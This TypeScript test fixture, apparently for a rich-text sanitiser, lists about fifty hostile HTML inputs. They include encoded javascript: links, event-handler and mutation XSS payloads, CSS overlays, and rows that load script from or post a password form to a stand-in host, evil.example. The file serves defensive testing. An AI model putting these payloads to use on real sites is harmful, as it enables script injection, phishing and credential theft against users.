/**
 * Hostile HTML a rich text might carry. Every payload that ever ran would
 * open an alert, so a browser check needs only to watch for dialogs, besides
 * looking at what is left in the page.
 */
export interface HostileHtmlCase {
  /**
   * Fills `$name` in the title of the parameterised test in RichText.test.ts, so it is what
   * identifies a failing payload. Keep it unique and let it say which trick the markup uses;
   * nothing in that test branches on it.
   */
  name: string
  /**
   * The markup exactly as the component receives it in its `html` prop, broken nesting and
   * unclosed tags included, since how the parser repairs them is part of the case. Mind the two
   * levels of escaping: `\n` in a literal is already a real line break in the payload, `&#9;`
   * stays as text until the HTML parser turns it into a tab, and a doubled backslash reaches the
   * style as a single one. Tidying or reformatting a payload can therefore remove the very thing
   * it exercises.
   */
  html: string
}

/**
 * Each row must leave no forbidden element, handler, runnable address, overlay style, class or id,
 * but harmless parts may remain. For the fixed overlay, `filterStyle` drops `position`, `top`,
 * `left`, `z-index` and `background`, none of which is on its property list, and returns `width:
 * 100%; height: 100%`. For the negative margin it drops `margin-top:-2000px` and keeps `height:
 * 3000px`. Visible text in a row is not asserted to survive; the ordinary markup tests cover that.
 * The order of the rows carries no meaning, as each is mounted in a test of its own.
 */
export const hostileHtml: HostileHtmlCase[] = [
  { name: 'script element', html: '<p>会员权益</p><script>alert(1)</script>' },
  { name: 'external script', html: '<script src="https://evil.example/x.js"></script><p>正文</p>' },
  { name: 'script split across a nested tag', html: '<scr<script>ipt>alert(1)</scr</script>ipt>' },
  { name: 'picture with onerror', html: '<img src="x" onerror="alert(1)">' },
  { name: 'unquoted onerror on an unclosed picture', html: '<img src=x onerror=alert(1)//' },
  { name: 'body onload', html: '<body onload="alert(1)"><p>正文</p></body>' },
  { name: 'details ontoggle', html: '<details open ontoggle="alert(1)"><summary>展开</summary>内容</details>' },
  { name: 'link with onclick', html: '<a href="https://example.com/" onclick="alert(1)">官网</a>' },
  { name: 'marquee onstart', html: '<marquee onstart="alert(1)">滚动</marquee>' },
  { name: 'video source onerror', html: '<video><source src="x" onerror="alert(1)"></video>' },
  { name: 'input with autofocus and onfocus', html: '<input autofocus onfocus="alert(1)">' },
  { name: 'javascript link', html: '<a href="javascript:alert(1)">点击领取</a>' },
  { name: 'javascript link in capitals with a leading space', html: '<a href=" JaVaScRiPt:alert(1)">点击领取</a>' },
  { name: 'javascript link in decimal entities', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">点击领取</a>' },
  { name: 'javascript link in hex entities without semicolons', html: '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">点击领取</a>' },
  { name: 'javascript link with a named colon entity', html: '<a href="javascript&colon;alert(1)">点击领取</a>' },
  { name: 'javascript link split by a tab', html: '<a href="java&#9;script:alert(1)">点击领取</a>' },
  { name: 'javascript link split by a line break', html: '<a href="java\nscript:alert(1)">点击领取</a>' },
  { name: 'javascript link behind a control character', html: '<a href="&#1;javascript:alert(1)">点击领取</a>' },
  { name: 'vbscript link', html: '<a href="vbscript:msgbox(1)">点击领取</a>' },
  { name: 'data HTML link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点击领取</a>' },
  { name: 'javascript picture address', html: '<img src="javascript:alert(1)">' },
  { name: 'data SVG picture', html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIj48L3N2Zz4=">' },
  { name: 'SVG with onload', html: '<svg onload="alert(1)"><circle r="10"></circle></svg>' },
  { name: 'SVG with a script', html: '<svg><script>alert(1)</script></svg>' },
  { name: 'SVG link animated to javascript', html: '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text y="20">点击</text></a></svg>' },
  { name: 'SVG foreignObject', html: '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>' },
  { name: 'MathML mutation', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>' },
  { name: 'noscript mutation', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>' },
  { name: 'template content', html: '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>' },
  { name: 'iframe with srcdoc', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>' },
  { name: 'iframe with a javascript address', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'frameset', html: '<frameset onload="alert(1)"><frame src="javascript:alert(1)"></frameset>' },
  { name: 'object and embed', html: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">' },
  { name: 'base address', html: '<base href="https://evil.example/"><a href="/pay">支付</a>' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { name: 'meta refresh to another site', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'form posting elsewhere', html: '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>' },
  { name: 'button with formaction', html: '<form><button formaction="javascript:alert(1)">提交</button></form>' },
  { name: 'stylesheet element', html: '<style>*{position:fixed!important}body{display:none}</style><p>正文</p>' },
  { name: 'external stylesheet', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'fixed overlay by inline style', html: '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">恭喜中奖，点击领取</div>' },
  { name: 'absolute overlay by inline style', html: '<div style="position: absolute; inset: 0; z-index: 10">覆盖</div>' },
  { name: 'overlay pulled up by a negative margin', html: '<div style="margin-top:-2000px;height:3000px">覆盖</div>' },
  { name: 'overlay moved by a transform', html: '<div style="transform:translateY(-100vh)">覆盖</div>' },
  { name: 'style loading a javascript address', html: '<div style="background-image:url(javascript:alert(1))">背景</div>' },
  { name: 'style with an expression', html: '<div style="width:expression(alert(1))">宽度</div>' },
  { name: 'style hidden in escapes', html: '<div style="posit\\69 on:fixed">覆盖</div>' },
  { name: 'borrowed app class', html: '<div class="van-overlay">覆盖</div>' },
  { name: 'open dialog', html: '<dialog open>弹窗</dialog>' },
  { name: 'popover', html: '<div popover="manual">弹窗</div>' },
  { name: 'element id clobbering', html: '<img id="location" name="cookie" src="https://example.com/a.png">' },
]
